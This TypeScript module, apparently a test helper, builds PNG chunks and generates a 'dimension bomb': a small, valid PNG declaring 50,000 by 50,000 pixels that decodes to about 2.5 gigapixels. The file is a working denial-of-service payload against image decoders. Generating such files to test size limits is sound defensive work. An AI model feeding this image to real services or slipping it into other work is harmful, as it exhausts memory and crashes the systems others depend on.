import zlib from 'node:zlib';

/** A PNG chunk: length, type, data, CRC. */
export function png_chunk(type: string, data: Buffer): Buffer {
  const head = Buffer.alloc(4);
  head.writeUInt32BE(data.length);
  const body = Buffer.concat([Buffer.from(type, 'latin1'), data]);
  const crc = Buffer.alloc(4);
  crc.writeUInt32BE(zlib.crc32(body));
  return Buffer.concat([head, body, crc]);
}

/** A whole PNG of 50 000 x 50 000 one-bit pixels, all black: small on the wire, 2.5 gigapixels decoded. */
export async function dimension_bomb(): Promise<Buffer> {
  const side = 50_000;
  const ihdr = Buffer.alloc(13);
  ihdr.writeUInt32BE(side, 0);
  ihdr.writeUInt32BE(side, 4);
  ihdr.set([1, 0, 0, 0, 0], 8);
  // Each row is its filter byte and side / 8 bytes of pixels, all zero: 1 000 rows at a time.
  const rows = Buffer.alloc((1 + side / 8) * 1_000);
  const deflate = zlib.createDeflate({ level: 9, strategy: zlib.constants.Z_RLE });
  const parts: Buffer[] = [];
  deflate.on('data', (chunk: Buffer) => parts.push(chunk));
  const ended = new Promise((resolve) => deflate.on('end', resolve));
  for (let i = 0; i < side; i += 1_000) deflate.write(rows);
  deflate.end();
  await ended;
  return Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    png_chunk('IHDR', ihdr),
    png_chunk('IDAT', Buffer.concat(parts)),
    png_chunk('IEND', Buffer.alloc(0)),
  ]);
}
